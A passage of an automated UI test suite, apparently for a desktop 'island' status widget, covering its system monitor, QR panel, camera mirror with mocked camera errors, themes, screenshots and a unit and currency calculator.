    expect(await loaded.page.locator(".sys-value:not(.sys-net)").allTextContents()).toEqual(["–", "15 / 16 GB"]);
    expect(await loaded.page.locator(".net-down").textContent()).toBe("–");
    expect(await loaded.page.locator(".net-up").textContent()).toBe("2.0 KB/s");
    expect(await loaded.page.locator(".sys-fill.high").count()).toBe(1);
    expect(await commands(loaded, "sysmon_sample")).toContainEqual({ gpu: true });

    await loaded.set_reply("sysmon_sample", {
      ok: {
        cpu: 12.4,
        gpu: 71,
        mem_used: 8 * GIB,
        mem_total: 16 * GIB,
        net_down: 1,
        net_up: 1,
        disk: { name: "/home", used: 1, total: 4 },
      },
    });
    await expect.poll(() => loaded.page.locator(".sys-name").allTextContents()).toEqual([
      "CPU",
      "Memory",
      "GPU",
      "Network",
      "Disk /home",
    ]);
    expect(await loaded.page.locator(".sys-fill.mid").count()).toBe(1);
    await expect_clean(loaded);
    await loaded.close();
  });

  it("the QR panel shows the reply, the refusal text in its place, and scans on request", async () => {
    const svg = '<svg xmlns="http://www.w3.org/2000/svg" viewBox="0 0 4 4"><path d="M0 0h1v1H0z"/></svg>';
    const loaded = await open_island({
      replies: {
        qr_from_clipboard: { ok: { text: "https://example.org/a", svg, link: true } },
        qr_scan_screen: { ok: null },
      },
    });
    await open_tools(loaded);
    await press(loaded, "QR");
    await expect.poll(() => loaded.page.locator(".qr-code svg").count()).toBe(1);
    expect(await loaded.page.locator(".qr-code").getAttribute("title")).toBe("https://example.org/a");
    expect(await loaded.page.locator(".qr-hint").textContent()).toBe("Point your phone's camera at it to open the link");

    await loaded.set_reply("qr_from_clipboard", { error: "Copy some text or a link first, then open this again" });
    await loaded.page.getByRole("button", { name: "Show the clipboard again" }).click();
    await expect.poll(() => loaded.page.locator(".qr-none").textContent()).toBe(
      "Copy some text or a link first, then open this again",
    );
    expect(await loaded.page.locator(".qr-text").count()).toBe(0);
    await loaded.page.getByRole("button", { name: "Scan from screen" }).click();
    await expect.poll(() => commands(loaded, "qr_scan_screen")).toEqual([{}]);
    await loaded.emit("quick-tools", { reading: false, scanning: true });
    await expect.poll(() => loaded.page.locator(".qr-scan.on").textContent()).toContain("Snip it…");
    await loaded.close();
  });

  it("the QR and Mirror panels take the keyboard while they show; Escape closes them and gives it back", async () => {
    const loaded = await open_island({
      replies: { qr_from_clipboard: { error: "Copy some text or a link first, then open this again" } },
      init_script: `navigator.mediaDevices.getUserMedia = () => Promise.reject(new DOMException("refused", "NotFoundError"));`,
    });
    await open_tools(loaded);
    const typing = (n: number) => [...Array(n)].flatMap(() => [{ typing: true, restore: true }, { typing: false, restore: true }]);
    for (const [n, [tile, panel]] of [
      ["QR", ".qr-panel"],
      ["Mirror", ".mirror"],
    ].entries()) {
      await press(loaded, tile);
      await expect.poll(() => loaded.page.locator(panel).count()).toBe(1);
      await expect.poll(() => commands(loaded, "island_typing")).toEqual([...typing(n), { typing: true, restore: true }]);
      await loaded.page.keyboard.press("Escape");
      await expect.poll(() => loaded.page.locator(panel).count()).toBe(0);
      expect(await loaded.page.locator(".tools").count()).toBe(1);
      expect(await commands(loaded, "island_typing")).toEqual(typing(n + 1));
    }
    await expect_clean(loaded);
    await loaded.close();
  });

  it("the mirror shows the camera, and each failure its own text", async () => {
    const loaded = await open_island({
      init_script: `
        const real = navigator.mediaDevices.getUserMedia.bind(navigator.mediaDevices);
        navigator.mediaDevices.getUserMedia = (constraints) => {
          window.__asked__ = constraints;
          const name = window.__camera_error__;
          if (!name) return real(constraints);
          return Promise.reject(new DOMException("refused", name));
        };`,
    });
    await open_tools(loaded);
    await press(loaded, "Mirror");
    await expect
      .poll(() => loaded.page.evaluate(() => (document.querySelector(".mirror-video") as HTMLVideoElement | null)?.srcObject !== null))
      .toBe(true);
    expect(await loaded.page.evaluate(() => (window as unknown as { __asked__: unknown }).__asked__)).toEqual({
      video: { width: { ideal: 640 }, height: { ideal: 360 } },
      audio: false,
    });
    const tracks_live = () =>
      loaded.page.evaluate(() => {
        const video = document.querySelector(".mirror-video") as HTMLVideoElement;
        const stream = video.srcObject as MediaStream;
        (window as unknown as { __stream__: MediaStream }).__stream__ = stream;
        return stream.getTracks().map((t) => t.readyState);
      });
    expect(await tracks_live()).toEqual(["live"]);
    await loaded.page.getByRole("button", { name: "Close" }).click();
    expect(
      await loaded.page.evaluate(() =>
        (window as unknown as { __stream__: MediaStream }).__stream__.getTracks().map((t) => t.readyState),
      ),
    ).toEqual(["ended"]);

    for (const [name, text] of [
      ["NotFoundError", "No camera found."],
      ["OverconstrainedError", "No camera found."],
      ["NotAllowedError", "Camera access is off. Check that your user account may use the camera."],
      ["NotReadableError", "The camera is busy or couldn't start."],
    ]) {
      await loaded.page.evaluate((n) => ((window as unknown as { __camera_error__: string }).__camera_error__ = n), name);
      await press(loaded, "Mirror");
      await expect.poll(() => loaded.page.locator(".mirror-failure").textContent()).toBe(`No picture${text}`);
      await loaded.page.getByRole("button", { name: "Close" }).click();
    }
    await expect_clean(loaded);
    await loaded.close();
  });
});

describe("island themes", () => {
  it("each theme sets its root attributes and restyles the frame", async () => {
    const loaded = await open_island();
    await expect.poll(async () => (await frame_look(loaded.page)).theme).toBe("midnight");
    for (const look of LOOKS) {
      await loaded.emit("settings-changed", { ...DEFAULT_SETTINGS, theme: look.theme });
      const seen = await frame_look(loaded.page);
      expect({ theme: seen.theme, shape: seen.shape, grain: seen.grain, color: seen.color, gradient: seen.gradient, before: seen.before }).toEqual({
        ...look,
        shape: "pill",
        grain: "off",
      });
    }
    await expect_clean(loaded);
    await loaded.close();
  });

  it("grain, the clear neon ring, the notch and the black notch", async () => {
    const loaded = await open_island();
    const appearance = DEFAULT_SETTINGS.appearance!;
    const show = async (theme: string, patch: object) => {
      await loaded.emit("settings-changed", { ...DEFAULT_SETTINGS, theme, appearance: { ...appearance, ...patch } });
      return frame_look(loaded.page);
    };
    expect((await show("frost", { grain: "fine" })).grain_layer).toContain("url(");
    const frost = await loaded.page.evaluate(() => getComputedStyle(document.documentElement).getPropertyValue("--grain-tile"));
    expect(frost.trim()).toBe(
      (await loaded.page.evaluate(() => getComputedStyle(document.documentElement).getPropertyValue("--grain-fine-dark"))).trim(),
    );
    expect((await show("neon", {})).ring).toBe("none");
    const clear = await show("neon", { glass_opacity: 100 });
    expect(clear.ring).toBe("block");
    expect(clear.before).toBe("none");
    const notch = await show("glass", { shape: "notch" });
    expect(notch.border_top).toBe("0px");
    await expect.poll(() => island_class(loaded)).toContain("mode-idle");
    const black = await show("neon", { shape: "notch", black_notch: true });
    expect(await island_class(loaded)).toContain("black-notch");
    expect(black.before).toBe("none");
    expect(black.ring).toBe("none");
    await expect_clean(loaded);
    await loaded.close();
  });
});

describe("island screenshot", () => {
  const dir = process.env.PIVRA_SCREENSHOT_DIR;
  it.runIf(dir)("three cards of different templates", async () => {
    const art =
      "data:image/svg+xml," +
      encodeURIComponent(
        "<svg xmlns='http://www.w3.org/2000/svg' width='64' height='64'><defs><linearGradient id='g' x2='1' y2='1'><stop offset='0' stop-color='#f472b6'/><stop offset='1' stop-color='#6366f1'/></linearGradient></defs><rect width='64' height='64' fill='url(#g)'/><circle cx='32' cy='32' r='12' fill='#fff' opacity='.8'/></svg>",
      );
    const cards = [
      activity("deploy", {
        title: "Deploying web-app",
        subtitle: "Step 3 of 5 · uploading assets",
        icon: "builtin:rocket",
        template: "progress",
        progress: 0.62,
        actions: [
          { id: "open", label: "Open logs" },
          { id: "cancel", label: "Cancel" },
        ],
      }),
      activity("music", {
        title: "Midnight City",
        template: "media",
        priority: "high",
        media: { artist: "Night Drive", artwork: art, playing: true, position_ms: 83_000, duration_ms: 243_000, app: "Music" },
        updated_at: Date.now(),
        actions: [
          { id: "previous", label: "Previous" },
          { id: "play_pause", label: "Pause" },
          { id: "next", label: "Next" },
        ],
      }),
      activity("tests", { title: "Tests passed", subtitle: "412 passed in 38 s", template: "alert", state: "success", icon: "builtin:check" }),
    ];
    const loaded = await open_island({ activities: cards });
    await loaded.emit("island-hover", true);
    await expect.poll(() => island_class(loaded)).toContain("mode-expanded");
    mkdirSync(dir!, { recursive: true });
    for (const theme of ["midnight", "frost", "glass", "neon"]) {
      await loaded.emit("settings-changed", { ...DEFAULT_SETTINGS, theme });
      await expect.poll(() => loaded.page.locator("html").getAttribute("data-theme")).toBe(theme);
      await until_settled(loaded.page);
      await until_island_rests(loaded.page);
      await loaded.page.screenshot({ path: join(dir!, `island-${theme}.png`) });
    }
    await loaded.emit("island-hover", false);
    await expect.poll(() => island_class(loaded)).toContain("mode-compact");
    await until_island_rests(loaded.page);
    await loaded.page.screenshot({ path: join(dir!, "island-compact.png") });
    await loaded.close();
  });

  it.runIf(dir)("the idle pill with its glyphs", async () => {
    const loaded = await open_island({
      replies: {
        get_system_status: {
          ok: {
            battery: { percent: 18, charging: false },
            weather: { place: "Oslo", temp: 3.4, high: 6, low: -2, code: 61, is_day: true, summary: "Rain", fahrenheit: false },
          },
        },
        get_tools: { ok: { keep_awake: true, dnd: false, picking: false, snipping: false } },
        get_phone_live: {
          ok: { connected: true, name: "Pixel", battery: { percent: 64, charging: true }, ringing: false, can_ring: true, can_share: true, can_files: true },
        },
        notes_list: { ok: { notes: [{ id: "n", text: "Call the plumber about the kitchen sink", updated: T0 }], pinned: "n" } },
      },
    });
    await expect.poll(() => loaded.page.locator(".island").getAttribute("class")).toContain("mode-idle");
    await until_settled(loaded.page);
    await until_island_rests(loaded.page);
    mkdirSync(dir!, { recursive: true });
    await loaded.page.screenshot({ path: join(dir!, "island-idle.png"), clip: { x: 0, y: 0, width: 760, height: 80 } });
    await loaded.close();
  });
});

describe("island calculator", () => {
  const RATES = { date: "2025-03-07", rates: { EUR: 1, USD: 1.08, INR: 94.12 }, fetched_at: T0 };
  const field = (loaded: LoadedPage) => loaded.page.locator(".calc-input");
  const result_text = (loaded: LoadedPage) => loaded.page.locator(".calc-result").innerText();

  async function open_calculator(loaded: LoadedPage) {
    await loaded.page.locator(".tool", { hasText: "Calc" }).click();
    await expect.poll(() => loaded.page.evaluate(() => document.activeElement?.classList.contains("calc-input"))).toBe(true);
  }

  async function open_tools(loaded: LoadedPage) {
    await expand(loaded);
    await loaded.page.getByRole("tab", { name: "Tools" }).click();
  }

  it("asks for the rates once per page, re-evaluates with them, copies on Enter and closes on Escape", async () => {
    const loaded = await open_island({ replies: { calc_rates: { hold: true }, calc_copy: { ok: null }, island_typing: { ok: null } } });
    await open_tools(loaded);
    await open_calculator(loaded);
    expect(await commands(loaded, "island_typing")).toEqual([{ typing: true, restore: true }]);
    expect(await result_text(loaded)).toBe("Also: sqrt 81, 2^10, 72°F in °C, 3 GB to MB, 5 kg to lb");
    // The placeholder and the hints are read whole.
    expect(await cut_placeholder(loaded.page, ".calc-input")).toBeNull();
    expect(await cut_texts(loaded.page, ".calc-hint, .calc-detail")).toEqual([]);

    await field(loaded).pressSequentially("100 usd to inr");
    await expect.poll(() => result_text(loaded)).toBe("Getting today's exchange rates…");
    expect(await commands(loaded, "calc_rates")).toEqual([{}]);
    await loaded.release("calc_rates", { ok: RATES });
    await expect.poll(() => loaded.page.locator(".calc-answer").innerText()).toBe("8,714.81 INR");
    expect(await loaded.page.locator(".calc-detail").textContent()).toBe("100 USD =  ·  ECB rate of 2025-03-07");

    await field(loaded).press("Enter");
    await expect.poll(() => commands(loaded, "calc_copy")).toEqual([{ text: "8714.81" }]);
    await expect.poll(() => loaded.page.locator(".calc-answer svg.lucide-check").count()).toBe(1);
    await loaded.page.locator(".calc-answer").click();
    await expect.poll(() => commands(loaded, "calc_copy")).toEqual([{ text: "8714.81" }, { text: "8714.81" }]);

    await field(loaded).press("Escape");
    await expect.poll(() => loaded.page.locator(".calc-panel").count()).toBe(0);
    expect(await island_class(loaded)).toContain("mode-expanded");
    expect(await commands(loaded, "island_typing")).toEqual([
      { typing: true, restore: true },
      { typing: false, restore: true },
    ]);

    // Reopened: the same text, all of it selected, and the rates already at hand.
    await open_calculator(loaded);
    expect(await field(loaded).inputValue()).toBe("100 usd to inr");
    expect(await field(loaded).evaluate((e: HTMLInputElement) => [e.selectionStart, e.selectionEnd])).toEqual([0, 14]);
    expect(await loaded.page.locator(".calc-answer").innerText()).toBe("8,714.81 INR");
    await field(loaded).fill("$5 + €3 to inr");
    await expect.poll(() => loaded.page.locator(".calc-answer").innerText()).toBe("718.1 INR");
    expect((await commands(loaded, "calc_rates")).length).toBe(1);
    await expect_clean(loaded);
    await loaded.close();
  });

  it("a refusal of the rates shows in place of the waiting line and is asked again at the next opening", async () => {
    const off = "Currency conversion is off in Settings → Features.";
    const loaded = await open_island({ replies: { calc_rates: { error: off }, island_typing: { ok: null } } });
    await open_tools(loaded);
    await open_calculator(loaded);
    await field(loaded).pressSequentially("$5 + €3");
    await expect.poll(() => result_text(loaded)).toBe(off);
    await field(loaded).pressSequentially(" to inr");
    await expect.poll(() => result_text(loaded)).toBe(off);
    expect((await commands(loaded, "calc_rates")).length).toBe(1);

    await loaded.page.getByRole("button", { name: "Back" }).click();
    await open_calculator(loaded);
    await expect.poll(async () => (await commands(loaded, "calc_rates")).length).toBe(2);
    await expect_clean(loaded);
    await loaded.close();
  });

  it("shows values, errors and the hint, and takes the keyboard again after losing it", async () => {
    const loaded = await open_island({ replies: { island_typing: { ok: null } } });
    await open_tools(loaded);
    await open_calculator(loaded);
    await field(loaded).fill("2^10");
    await expect.poll(() => loaded.page.locator(".calc-answer").innerText()).toBe("1,024");
    await field(loaded).fill("10 km to");
    await expect.poll(() => result_text(loaded)).toBe("Which unit? Try “10 km to mi”");
    expect(await loaded.page.locator(".calc-result").getAttribute("class")).toBe("calc-result error");
    await field(loaded).fill("(".repeat(100_000));
    await expect.poll(() => result_text(loaded)).toBe("That's nested too deeply");

    // The native side ended the hold (the island lost the focus): a press on the field takes it again.
    await loaded.emit("island-typing-ended", null);
    await expect.poll(async () => (await commands(loaded, "island_typing")).length).toBe(2);
    await field(loaded).click();
    await expect.poll(() => commands(loaded, "island_typing")).toEqual([
      { typing: true, restore: true },
      { typing: false, restore: false },
      { typing: true, restore: true },
    ]);
    await expect_clean(loaded);
    await loaded.close();
  });
});
